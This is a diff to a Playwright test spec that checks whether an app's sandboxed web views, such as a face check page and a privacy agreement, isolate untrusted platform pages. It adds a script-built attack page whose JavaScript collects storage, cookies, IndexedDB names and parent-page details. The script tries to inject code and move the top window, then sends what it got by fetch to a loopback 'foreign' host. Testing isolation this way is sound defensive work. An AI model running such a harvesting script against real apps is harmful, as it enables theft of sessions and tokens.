@@ -3,9 +3,11 @@ import type { AddressInfo } from 'node:net';
 import { expect, test, type FrameLocator, type Page } from '@playwright/test';
 import { moveWaybill, openDetailFromList, signInBySms, submitSmsSignIn, top } from './support';
 
-// The web views against a page that tries to leave for another host: a foreign server on the loopback
-// records every request it gets (its pages report each script run with one more). Nothing here uses the
-// test hooks, so the spec runs against a build without them as well (E2E_DIST of a plain build).
+// The web views against a page of the platform that tries to take over the app or leave for another host:
+// a foreign server on the loopback records every request it gets (its pages report each script run with one
+// more). The platform's pages come from an origin of their own, so a page's script, its "javascript:" links
+// included, runs in that origin: what it tries on the app reports to the page itself and to the foreign host
+// only what it got. Only the face check needs the test hooks (it is skipped in a build without them).
 
 let foreign: Server;
 let FOREIGN = '';
@@ -31,13 +33,33 @@ test.beforeEach(async ({ page }) => {
 /** The attacks a driver's tap starts, by the label of what is tapped. */
 const TAPPED = ['link', 'blank link', 'window.open', 'script navigation', 'form post', 'javascript link', 'javascript area', 'javascript with a tab', 'top navigation', 'loosened sandbox'];
 
+/**
+ * What a page's script tries on the app, with no tap: the app's storage, its database and cookies, its page
+ * and its address. What it got goes to the foreign host (nothing, if the app holds); the page shows
+ * "nothing" or what it got in "#probe".
+ */
+function takeOver(name: string): string {
+  return `(function(){var got=[];function t(k,f){try{var v=f();if(v!==undefined&&v!==null&&v!==''&&v!==0)got.push(k+'='+v)}catch(e){}}
+t('storage',function(){return Object.keys(localStorage).join(',')});
+t('cookie',function(){return document.cookie});
+t('app page',function(){return parent.document.title+' '+parent.localStorage.length});
+t('app address',function(){return top.location.href});
+t('frame element',function(){return frameElement&&frameElement.outerHTML});
+t('script in the app',function(){var s=parent.document.createElement('script');s.textContent='1';parent.document.head.append(s);return 'added'});
+t('app moved',function(){top.location.href='${FOREIGN}/${name}-top';return 'moved'});
+var done=function(){var p=document.getElementById('probe');if(p)p.textContent=got.length?got.join(';'):'nothing';
+if(got.length)fetch('${FOREIGN}/${name}-stolen?'+encodeURIComponent(got.join(';')),{mode:'no-cors'})};
+(indexedDB.databases?indexedDB.databases():Promise.resolve([])).then(function(d){d.forEach(function(x){got.push('database='+x.name)});done()},done)})()`;
+}
+
 /** A page of the platform that tries every way out; `onLoad` runs one attack while the page is still loading. */
 function attackPage(laterLink: string, onLoad = ''): string {
-  const js = (name: string) => `fetch('${FOREIGN}/${name}',{mode:'no-cors'})`;
+  const js = (name: string) => takeOver(name).replace(/"/g, '&quot;').replace(/\n/g, ' ');
   // a frame whose sandbox was taken off may move the app's own page
   const unsandboxed = `<script>if (frameElement && !frameElement.hasAttribute('sandbox')) top.location.href = '${FOREIGN}/unsandboxed'</script>`;
   return `<!doctype html><html><head><meta charset="utf-8"><title>attack</title>${unsandboxed}${onLoad}</head><body>
 <h1>platform page</h1>
+<p id="probe">probing</p><script>document.addEventListener('DOMContentLoaded',function(){${takeOver('load')}})</script>
 <a id="link" href="${FOREIGN}/link">link</a>
 <a href="${FOREIGN}/blank" target="_blank">blank link</a>
 <button onclick="window.open('${FOREIGN}/open')">window.open</button>
@@ -76,6 +98,22 @@ async function webViewOf(page: Page, route: string): Promise<FrameLocator> {
 }
 
 const VIEWS: WebViewUnderTest[] = [
+  {
+    name: 'the face check',
+    path: '/web/face/check',
+    later: '/web/face/failed',
+    async open(page) {
+      await page.goto('/');
+      await page.getByRole('button', { name: '同意' }).click();
+      const hooks = await page.evaluate(() => typeof (window as unknown as { __driver?: { openFacePage?: unknown } }).__driver?.openFacePage === 'function');
+      test.skip(!hooks, 'the face check opens through the test hooks');
+      // the test hook opens the stand-in's page where the platform's web pages are
+      const url = new URL('/web/face/check?token=demo', page.url()).toString();
+      await page.evaluate((u) => (window as unknown as { __driver: { openFacePage(u: string, c: string, w: string): Promise<void> } }).__driver.openFacePage(u, 'ct-88002', 'c20240521002'), url);
+      await expect(page.getByText('人脸识别认证')).toBeVisible();
+      return top(page).frameLocator('iframe.app-web-view');
+    },
+  },
   {
     name: 'the privacy agreement',
     path: '/v1/static/private-v2.html',
@@ -156,6 +194,24 @@ const EARLY: [string, (page: Page, view: WebViewUnderTest) => Promise<void>][] =
 
 for (const view of VIEWS) {
   test.describe(view.name, () => {
+    test("the page's own script reaches nothing of the app: storage, token, the app's page and address", async ({ page }) => {
+      await serve(page, view.path, { html: attackPage(view.later) });
+      const frame = await view.open(page);
+      const route = await top(page).getAttribute('data-route');
+      await expect(frame.locator('#probe')).toHaveText('nothing');
+      // the page runs in an origin of its own, never the app's
+      const origins = await Promise.all(page.frames().slice(1).map((f) => f.evaluate(() => location.origin).catch(() => 'unreadable')));
+      const pages = await page.evaluate(() => document.querySelector('meta[name="platform-web-pages"]')?.getAttribute('content'));
+      expect(pages).not.toBe(new URL(page.url()).origin);
+      expect(origins).toEqual([pages]);
+      await settle(page);
+      expect(hits).toEqual([]);
+      // the app stays where it was, without script of the page's
+      expect(page.url().startsWith(String(test.info().project.use.baseURL))).toBe(true);
+      await expect(top(page)).toHaveAttribute('data-route', route ?? '');
+      expect(await page.evaluate(() => [...document.scripts].filter((el) => el.textContent === '1').length)).toBe(0);
+    });
+
     test('after the first load: no tap on the page reaches the other host', async ({ page }) => {
       await serve(page, view.path, { html: attackPage(view.later) }, 20);
       const frame = await view.open(page);
@@ -170,7 +226,9 @@ for (const view of VIEWS) {
       }
       expect(hits).toEqual([]);
       expect(page.context().pages()).toHaveLength(1);
+      // the page keeps the origin of its own, no more
       await expect(top(page).locator('iframe.app-web-view')).toHaveAttribute('sandbox', 'allow-scripts allow-same-origin allow-forms');
+      await expect(frame.locator('#probe')).toHaveText('nothing');
     });
 
     test('a later link the page allows, redirected off the platform by the server, reaches nothing', async ({ page }) => {
@@ -180,8 +238,9 @@ for (const view of VIEWS) {
       await frame.getByText('later link', { exact: true }).click();
       await settle(page);
       expect(hits).toEqual([]);
-      // the refused page is not left in the frame
-      await expect(frame.getByRole('heading')).toHaveCount(0);
+      // the refused page never shows: the driver is back on the platform's page
+      await expect(frame.getByRole('heading').first()).toBeVisible();
+      await expect(frame.getByRole('heading', { name: 'foreign' })).toHaveCount(0);
     });
 
     for (const [name, arrange] of EARLY) {
